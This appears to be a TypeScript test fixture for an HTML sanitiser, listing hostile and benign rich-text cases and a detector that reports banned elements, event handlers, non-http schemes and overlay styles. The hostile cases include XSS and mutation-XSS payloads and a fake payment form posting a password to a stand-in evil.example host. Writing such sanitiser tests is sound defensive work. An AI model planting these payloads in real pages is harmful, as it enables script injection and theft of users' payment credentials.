// Rich text a hostile merchant or operator might send, for the sanitiser's tests in Node and in the browser.

export interface RichTextCase {
  /**
   * Becomes the test title, since both test tables put it first and format it with %s.
   */
  name: string
  html: string
  /** A selector that must still match after sanitising: what the text may keep. */
  kept?: string
}

/**
 * Holds no quotes, spaces or angle brackets, so the same text fits a script body, a quoted
 * attribute and the unquoted onerror= of the mXSS cases.
 */
const PWN = 'window.__pwned=1'

/**
 * Each result must give no violations. Where `kept` is set, its selector must also match, so a
 * sanitiser that simply emptied the text would fail. Several styles mix a refused declaration with
 * a harmless one: in "margin-top:-2000px;transform:translateY(-100%);color:#333" only the colour
 * may stay. The mXSS entries are malformed on purpose, because their markup can change meaning
 * when it is parsed again.
 */
export const HOSTILE: RichTextCase[] = [
  { name: 'a script', html: `<p>说明</p><script>${PWN}</script>`, kept: 'p' },
  { name: 'an error handler on a picture', html: `<img src="x" onerror="${PWN}">`, kept: 'img' },
  { name: 'a load handler on an svg', html: `<svg onload="${PWN}"><circle r="5"></circle></svg>` },
  { name: 'a javascript: link', html: `<a href="javascript:${PWN}">点我</a>`, kept: 'a' },
  { name: 'a javascript: link hidden by a tab and letter case', html: `<a href=" JaVa&#09;ScRiPt:${PWN}">点我</a>`, kept: 'a' },
  { name: 'a data: link', html: '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">点我</a>', kept: 'a' },
  { name: 'a data: picture', html: '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+">' },
  { name: 'a data: candidate in srcset', html: '<img src="https://cdn.example.com/a.jpg" srcset="data:image/png;base64,AAAA 2x">', kept: 'img[src^="https:"]' },
  {
    name: 'a video from data: with a javascript: poster',
    html: '<video src="data:video/mp4;base64,AAAA" poster="javascript:alert(1)" controls></video>',
    kept: 'video',
  },
  { name: 'an inline frame', html: '<iframe src="https://evil.example/" srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'an object and an embed', html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">' },
  {
    name: 'a full-screen fake payment form',
    html:
      '<form action="https://evil.example/steal" style="position:fixed;inset:0;z-index:9999;background:#fff">' +
      '<p>请重新验证</p><input name="password" placeholder="请输入支付密码"><button formaction="https://evil.example/">确认</button></form>',
    kept: 'p',
  },
  {
    name: 'a fixed overlay with an outside link',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red"><a href="https://evil.example/">领取红包</a></div>',
    kept: 'div a',
  },
  {
    name: 'an element moved over its neighbours',
    html: '<div style="margin-top:-2000px;transform:translateY(-100%);color:#333">盖住上面</div>',
    kept: 'div[style*="color"]',
  },
  { name: 'a style sheet', html: '<style>body{display:none}</style><p>正文</p>', kept: 'p' },
  {
    name: 'a page address and refresh',
    html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>',
    kept: 'p',
  },
  { name: 'a dialog and a popover', html: '<dialog open>假弹窗</dialog><div popover>浮层</div><p autofocus>正文</p>', kept: 'p' },
  { name: 'a javascript: address in a style', html: '<p style="background:url(javascript:alert(1));color:red">正文</p>', kept: 'p[style*="color"]' },
  { name: 'ids that stand in for the app', html: '<a id="app" name="getElementById">正文</a>', kept: 'a' },
  { name: 'mXSS through noscript', html: `<noscript><p title="</noscript><img src=x onerror=${PWN}>">` },
  { name: 'mXSS through math and a table', html: `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>` },
  { name: 'mXSS through svg and a closed paragraph', html: `<svg></p><style><a id="</style><img src=1 onerror=${PWN}>">` },
  { name: 'mXSS through nested forms', html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN}>` },
]

/**
 * Guards against cleaning too much: the result must be free of violations and still match `kept`.
 * The picture without a text expects alt="", which its input lacks, so there the sanitiser has to
 * add something. Style selectors look for substrings, so the spacing of a rewritten style does not
 * matter.
 */
export const BENIGN: RichTextCase[] = [
  { name: 'coloured, centred text', html: '<p style="color:#e4393c;text-align:center">正品保障 · 极速发货</p>', kept: 'p[style*="color"][style*="center"]' },
  { name: 'a picture from the web', html: '<img src="https://cdn.example.com/a.jpg" alt="细节">', kept: 'img[src="https://cdn.example.com/a.jpg"]' },
  { name: 'a demo picture of this server', html: '<img src="demo-img/300x200/ff5704/细节.svg">', kept: 'img[src^="demo-img/"]' },
  { name: 'a picture without a text, kept silent', html: '<img src="https://cdn.example.com/b.jpg">', kept: 'img[alt=""]' },
  { name: 'a link to a screen', html: '<a href="/pages/coupon/coupon">去领券中心看看</a>', kept: 'a[href="/pages/coupon/coupon"]' },
  {
    name: 'a video from the web',
    html: '<video src="https://cdn.example.com/v.mp4" poster="https://cdn.example.com/p.jpg" controls></video>',
    kept: 'video[src][poster]',
  },
  { name: 'a table', html: '<table><tbody><tr><td>规格</td><td>M</td></tr></tbody></table>', kept: 'td' },
]

/**
 * What in sanitised rich text could still run, submit, load from outside the web, or cover the screen.
 * Self-contained, so the browser journey can run it in the page.
 */
export function violations(root: Element): string[] {
  const found: string[] = []
  // Matched among the descendants of `root` only; `root` itself is the caller's container and is
  // not checked.
  const banned = 'script,iframe,frame,object,embed,form,input,button,textarea,select,style,link,meta,base,dialog,svg,math,[popover],[autofocus]'
  for (const el of Array.from(root.querySelectorAll(banned))) found.push(`<${el.tagName.toLowerCase()}>`)
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      // Removing control characters and spaces exposes a disguised scheme: " JaVa", a tab, then
      // "ScRiPt:" becomes "javascript:". The patterns below rely on this compact lower-case form,
      // while the reports quote the original value.
      const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
      if (name.startsWith('on')) found.push(`${name} on <${el.tagName.toLowerCase()}>`)
      // Splitting at commas also cuts data: addresses, but the scheme survives in the first piece:
      // "data:image/png;base64,AAAA 2x" gives "data:image/png;base64" and "aaaa2x", and the first
      // is reported.
      const addresses =
        name === 'srcset' ? value.split(',') : ['src', 'href', 'poster', 'action', 'formaction', 'xlink:href', 'background'].includes(name) ? [value] : []
      // Only an explicit scheme other than http or https is reported, so "/pages/coupon/coupon"
      // and "demo-img/a.svg" pass.
      if (addresses.some((a) => /^[a-z][a-z0-9+.-]*:/.test(a) && !/^https?:/.test(a))) found.push(`${name}="${attr.value}"`)
      // "user-content-" is the prefix DOMPurify adds under SANITIZE_NAMED_PROPS, so id="app" is
      // reported and id="user-content-app" is not.
      if ((name === 'id' || name === 'name') && !attr.value.startsWith('user-content-')) found.push(`${name}="${attr.value}"`)
      // The property name must start the style or follow a semicolon, so "margin-top" is not
      // mistaken for "top", nor "background-position" for "position". Negative margins have their
      // own pattern. A url() passes only when http: or https: follows, with or without a quote, so
      // a relative one is reported too.
      if (
        name === 'style' &&
        (/(^|;)\s*(position|inset|top|left|right|bottom|z-index|transform|translate)\s*:/.test(value) ||
          /margin[a-z-]*:-/.test(value) ||
          /url\((?!['"]?https?:)/.test(value))
      ) {
        found.push(`style="${attr.value}"`)
      }
    }
  }
  // Empty when nothing matched. Otherwise banned elements come first, then attributes, and one
  // attribute can be listed more than once.
  return found
}
